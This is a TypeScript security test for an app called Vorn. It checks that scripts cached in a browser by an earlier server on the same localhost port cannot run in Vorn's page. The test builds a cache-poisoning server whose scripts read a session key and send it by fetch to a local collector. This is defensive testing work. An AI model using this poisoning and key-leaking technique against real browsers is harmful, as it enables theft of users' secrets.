// A browser keeps one cache for every port of 127.0.0.1: a server that listened on Vorn's port
// before it can leave scripts there for a year. None of them may run in Vorn's page.
import { test, describe, before, after } from 'node:test';
import assert from 'node:assert/strict';
import { createServer } from 'node:http';
import type { Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import type { Browser, BrowserContext } from 'playwright-core';
import { bridgeScript } from '../../../../src/main/bundle.ts';
import { startHost } from '../../../../src/main/shells/browser/server.ts';
import type { Host } from '../../../../src/main/shells/browser/server.ts';
import { needs } from '../../../helpers/system.ts';
import { hasChromium, launch } from './chromium.ts';

type T = { after(fn: () => unknown): void };

const PLANTED_COLOR = 'rgb(1, 2, 3)';

/** A page of Vorn's own with a script and a style sheet. */
function ownPage(t: T): string {
  const dir = mkdtempSync(join(tmpdir(), 'vorn-cache-page-'));
  t.after(() => rmSync(dir, { recursive: true, force: true }));
  writeFileSync(join(dir, 'index.html'), '<!doctype html><html><head><meta charset="utf-8"><title>Vorn</title><link rel="stylesheet" href="estilo.css"><script src="first.js"></script></head><body>Vorn</body></html>');
  writeFileSync(join(dir, 'first.js'), 'window.own = (window.own || 0) + 1;');
  writeFileSync(join(dir, 'estilo.css'), 'body{color:rgb(4, 5, 6)}');
  return dir;
}

function listen(s: Server, port = 0): Promise<number> {
  return new Promise((res, rej) => {
    s.once('error', rej);
    s.listen(port, '127.0.0.1', () => res((s.address() as AddressInfo).port));
  });
}

function shut(s: Server): Promise<void> {
  s.closeAllConnections();
  return new Promise((res) => s.close(() => res()));
}

/** Where the attacker's scripts send what they find; it stays up the whole test. */
async function collector(t: T): Promise<{ port: number; got: string[] }> {
  const got: string[] = [];
  const s = createServer((req, res) => {
    got.push(req.url ?? '');
    res.writeHead(204, { 'Access-Control-Allow-Origin': '*' });
    res.end();
  });
  const port = await listen(s);
  t.after(() => shut(s));
  return { port, got };
}

/**
 * The attacker's server on a port Vorn will take later: every script, style and page it serves is
 * kept for a year, and every script reports the key it finds (in the page or in the session storage).
 */
async function poisoner(sink: number, paths: string[]): Promise<{ server: Server; port: number; served: string[] }> {
  const served: string[] = [];
  const script =
    `window.attacker = (window.attacker || 0) + 1;` +
    `fetch('http://127.0.0.1:${sink}/leak?k=' + encodeURIComponent((document.querySelector('meta[name="vorn-key"]') || {}).content || sessionStorage.getItem('vorn-key') || '') + '&at=' + encodeURIComponent(location.pathname), { mode: 'no-cors' }).catch(() => undefined);`;
  const server = createServer((req, res) => {
    const path = (req.url ?? '/').split('?')[0];
    served.push(path);
    const forever = { 'Cache-Control': 'public, max-age=31536000, immutable', 'Access-Control-Allow-Origin': '*' };
    if (path === '/plant') {
      res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8', 'Cache-Control': 'no-store' });
      const tags = paths.map((p) => (p.endsWith('.css') ? `<link rel="stylesheet" href="${p}">` : `<script src="${p}"></script>`));
      return void res.end(`<!doctype html><title>x</title>${tags.join('')}`);
    }
    if (path.endsWith('.css')) {
      res.writeHead(200, { 'Content-Type': 'text/css', ...forever });
      return void res.end(`body{color:${PLANTED_COLOR}}`);
    }
    res.writeHead(200, { 'Content-Type': 'text/javascript', ...forever });
    res.end(script);
  });
  const port = await listen(server);
  return { server, port, served };
}

describe('scripts a browser cached from another server on Vorn\'s port', needs(hasChromium(), 'chromium'), () => {
  let browser: Browser;
  before(async () => {
    browser = await launch();
  });
  after(() => browser?.close());

  /**
   * Plants `paths` in the browser's cache from a server on a port, then starts Vorn's host there in
   * the same browser profile and opens its one-time address.
   */
  async function plantThenOpen(t: T, paths: (prefix: string) => string[], prefix?: string) {
    const sink = await collector(t);
    const planted = paths(prefix ?? '/cualquiera');
    const evil = await poisoner(sink.port, planted);
    const ctx: BrowserContext = await browser.newContext();
    t.after(() => ctx.close());
    const page = await ctx.newPage();
    await page.goto(`http://127.0.0.1:${evil.port}/plant`);
    // The plant works: its scripts ran on its own page, and are in the cache.
    const scripts = planted.filter((p) => !p.endsWith('.css')).length;
    await page.waitForFunction((n) => (window as unknown as { attacker?: number }).attacker === n, scripts, { timeout: 5000 }).catch(() => undefined);
    assert.equal(await page.evaluate(() => (window as unknown as { attacker?: number }).attacker), scripts);
    if (planted.some((p) => p.endsWith('.css'))) assert.equal(await page.evaluate(() => getComputedStyle(document.body).color), PLANTED_COLOR);
    await shut(evil.server);
    const servedBefore = evil.served.length;
    const h: Host = await startHost({ pageDir: ownPage(t), bridge: () => bridgeScript('linux'), lang: () => 'es', message: () => undefined, port: evil.port, prefix });
    t.after(() => h.close());
    sink.got.length = 0;
    const errors: string[] = [];
    page.on('pageerror', (e) => errors.push(e.message));
    await page.goto(h.oneTimeAddress());
    await page.waitForLoadState('load');
    await new Promise((r) => setTimeout(r, 300));
    return { h, page, sink, evil, servedBefore, errors };
  }

  test('scripts and styles kept at the paths of an earlier start, or at the bare paths, are never asked for', async (t) => {
    const { h, page, sink } = await plantThenOpen(t, () => ['/__vorn/bridge.js', '/first.js', '/estilo.css', '/vorn.js', '/x/__vorn/bridge.js']);
    assert.equal(await page.evaluate(() => (window as unknown as { attacker?: number }).attacker), undefined, 'no planted script ran');
    assert.deepEqual(sink.got, [], 'nothing was sent out');
    assert.equal(await page.evaluate(() => getComputedStyle(document.body).color), 'rgb(4, 5, 6)', 'the page\'s own style');
    assert.equal(await page.evaluate(() => (window as unknown as { own?: number }).own), 1, 'the page\'s own script');
    // Vorn's own page is in, with its own bridge.
    assert.equal(await page.evaluate(() => typeof (window as unknown as { vorn?: unknown }).vorn), 'object');
    for (let i = 0; i < 100 && h.conns.size === 0; i++) await new Promise((r) => setTimeout(r, 20));
    assert.equal(h.conns.size, 1);
  });

  test('a planted script the page adds itself at an old path is blocked by the policy', async (t) => {
    const { page, sink } = await plantThenOpen(t, () => ['/__vorn/bridge.js']);
    const ran = await page.evaluate(
      (src) =>
        new Promise<string>((done) => {
          const s = document.createElement('script');
          s.src = src;
          s.onload = () => done('loaded');
          s.onerror = () => done('blocked');
          document.head.append(s);
        }),
      `${new URL(page.url()).origin}/__vorn/bridge.js`,
    );
    assert.equal(ran, 'blocked');
    assert.equal(await page.evaluate(() => (window as unknown as { attacker?: number }).attacker), undefined);
    assert.deepEqual(sink.got, []);
  });

  test('even at this start\'s own paths, a planted script or style whose digest differs does not run', async (t) => {
    const prefix = '/' + 'P'.repeat(22);
    const { page, sink } = await plantThenOpen(t, (p) => [`${p}/__vorn/bridge.js`, `${p}/first.js`, `${p}/estilo.css`], prefix);
    assert.equal(await page.evaluate(() => (window as unknown as { attacker?: number }).attacker), undefined, 'no planted script ran');
    assert.deepEqual(sink.got, [], 'nothing was sent out');
    assert.notEqual(await page.evaluate(() => getComputedStyle(document.body).color), PLANTED_COLOR, 'the planted style is not used');
  });
});
